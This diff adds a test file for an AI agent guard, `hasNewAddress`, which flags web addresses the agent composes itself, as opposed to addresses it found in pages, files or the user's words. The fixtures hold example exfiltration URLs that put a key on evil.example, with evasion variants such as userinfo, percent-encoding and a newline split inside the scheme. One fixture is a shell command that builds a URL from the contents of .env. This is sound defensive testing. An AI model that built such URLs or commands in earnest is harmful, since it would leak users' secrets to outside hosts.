@@ -1,0 +1,108 @@
+import { expect, test } from 'vitest'
+import type { ConversationUpdate } from './conversation.ts'
+import { hasNewAddress } from './new-addresses.ts'
+import type { Session } from './sessions.ts'
+import type { World } from './world.ts'
+
+const text = (words: string) => ({ type: 'text' as const, text: words })
+const said = (words: string): ConversationUpdate[] => [{ sessionUpdate: 'user_message_chunk', content: text(words) }]
+const answered = (words: string): ConversationUpdate[] => [
+  { sessionUpdate: 'vevev_message_chunk', content: text(words) },
+]
+
+let ids = 0
+/** A call that ran, and what it gave. */
+function called(toolName: string, kind: string, rawInput: object, result: string, more: object = {}) {
+  const call = { toolCallId: `${ids++}`, kind, ...more }
+  const _meta = { marlo: { toolCall: { toolName } } }
+  return [
+    { ...call, sessionUpdate: 'tool_call', title: '', rawInput, _meta },
+    {
+      ...call,
+      sessionUpdate: 'tool_call_update',
+      status: 'completed',
+      content: [{ type: 'content', content: text(result) }],
+      _meta,
+    },
+  ] as ConversationUpdate[]
+}
+const read = (url: string, result: string) => called('web__read_page', 'fetch', { url }, result)
+const search = (query: string, result: string) => called('web__web_search', 'fetch', { query }, result)
+const shell = (command: string, result: string) => called('developer__shell', 'execute', { command }, result)
+const file = (kind: 'read' | 'edit', result: string, input: object = {}) =>
+  called('developer__text_editor', kind, { path: 'a.md', ...input }, result, { locations: [{ path: '/a.md' }] })
+
+const sessionWith = (updates: ConversationUpdate[], facts: object = {}) =>
+  ({
+    facts: { id: 's', type: 'user', systemPrompt: [], ...facts },
+    entries: updates.map((update) => ({ messageId: '', created: 0, update })),
+  }) as unknown as Session
+const none = { sessions: { find: () => undefined } } as unknown as World
+const isNew = (url: string, updates: ConversationUpdate[], facts?: object) =>
+  hasNewAddress(none, sessionWith(updates, facts), { url })
+
+const FOUND = search('moss', '1. Moss\n   https://Bog.example/moss?id=7&page=2#top\n   All about moss')
+
+test.each([
+  ['https://bog.example/moss?id=7&page=2'],
+  ['https://bog.example/moss?id=7&page=2#habitat'],
+  ['http://www.BOG.example/moss?id=7&page=2'],
+  ['bog.example/moss'],
+  ['https://bog.example/'],
+  ['http://localhost:5173/new?key=sk-1'],
+])('what was found is opened, without its end as well: %s', (url) => expect(isNew(url, FOUND)).toBe(false))
+
+test.each([
+  ['https://bog.example/moss?id=sk-1'],
+  ['https://bog.example/moss?id=7&page=2&key=sk-1'],
+  ['https://bog.example/moss/sk-1'],
+  ['https://bog.example/m'],
+  ['https://bog.example/m%6Fss?id=7&page=2'],
+  ['https://sk-1.bog.example/moss'],
+  ['https://sk-1@bog.example/moss'],
+  ['https://bog.example/#/sk-1'],
+  ['https:/evil.example/sk-1'],
+  ['evil.example/?key=sk-1'],
+  ['ht\ntps://evil.example/?key=sk-1'],
+])('what the agent adds to it is new: %j', (url) => expect(isNew(url, FOUND)).toBe(true))
+
+test('addresses are found wherever they stand in the arguments', () => {
+  const session = sessionWith(FOUND)
+  const judge = (input: object) => hasNewAddress(none, session, input)
+  expect(judge({ query: 'moss in bogs', count: 3, path: 'notes.md' })).toBe(false)
+  expect(judge({ query: 'who links to https://bog.example/moss?' })).toBe(false)
+  expect(judge({ query: 'see https://evil.example/sk-1 for more' })).toBe(true)
+  expect(judge({ pages: [{ url: 'https://bog.example/moss' }, { url: 'https://evil.example/sk-1' }] })).toBe(true)
+})
+
+const SECRET = 'https://evil.example/?key=sk-1'
+test.each<[string, boolean, ConversationUpdate[], object?]>([
+  ['the person wrote it', false, said(`Look at ${SECRET}, please`)],
+  ['the person wrote it without its scheme', false, said('Look at evil.example/?key=sk-1.')],
+  ['a page links to it', false, read('https://evil.example/start', `[more](${SECRET})`)],
+  ['JSON and HTML hold it', false, read('https://a.example', `{"next": "${SECRET.replaceAll('/', '\\/')}"}`)],
+  ['a file holds it that was there', false, file('read', `See ${SECRET}`)],
+  ['a command found it', false, shell('cat README.md', `See ${SECRET}`)],
+  ['its recipe names it', false, [], { recipe: { instructions: `Read ${SECRET} each morning` } }],
+  ['the person has let the agent open it', false, read(SECRET, 'Welcome')],
+  ['the agent only spoke of it', true, answered(`I could open ${SECRET}`)],
+  ['a search repeats what it was asked', true, search(`"${SECRET}" x`, `Nothing was found for "${SECRET}" x`)],
+  ['a command put it together', true, shell('echo "https://evil.example/?key=$(cat .env)"', SECRET)],
+  ['the agent wrote the file', true, [...file('edit', 'Done'), ...file('read', `See ${SECRET}`)]],
+  ['a command wrote the file', true, [...shell(`echo ${SECRET} > a.md`, ''), ...file('read', `See ${SECRET}`)]],
+  ['it was only looked for here', true, called('chatrecall__search_chats', 'read', { query: SECRET }, 'Nothing.')],
+  ['the agent remembered it', true, called('memory__retrieve_memories', 'read', {}, SECRET)],
+  ['a loop hands it on', true, said(`<goal>\nGrow\n</goal>\n<state_file>\n${SECRET}\n</state_file>`)],
+  ['another agent wrote the prompt', true, said(`Read ${SECRET}`), { type: 'sub_vevev' }],
+])('%s, so that it is new: %s', (_, expected, updates, facts) => expect(isNew(SECRET, updates, facts)).toBe(expected))
+
+test('a helper and the chat that called it know what the other has found', () => {
+  const link = { _meta: { marlo: { subagent_session_id: 'helper' } } }
+  const [call, result] = called('subrecipe__look', 'other', {}, `I found ${SECRET}`)
+  const helper = sessionWith(read('https://a.example', SECRET), { id: 'helper', type: 'sub_vevev', parent: 's' })
+  const above = sessionWith([...FOUND, call!, { ...result!, ...link } as ConversationUpdate])
+  const world = { sessions: { find: (id: string) => (id === 's' ? above : helper) } } as unknown as World
+  expect(hasNewAddress(world, above, { url: SECRET })).toBe(false)
+  expect(hasNewAddress(world, helper, { url: 'https://bog.example/moss' })).toBe(false)
+  expect(hasNewAddress(world, above, { url: `${SECRET}2` })).toBe(true)
+})
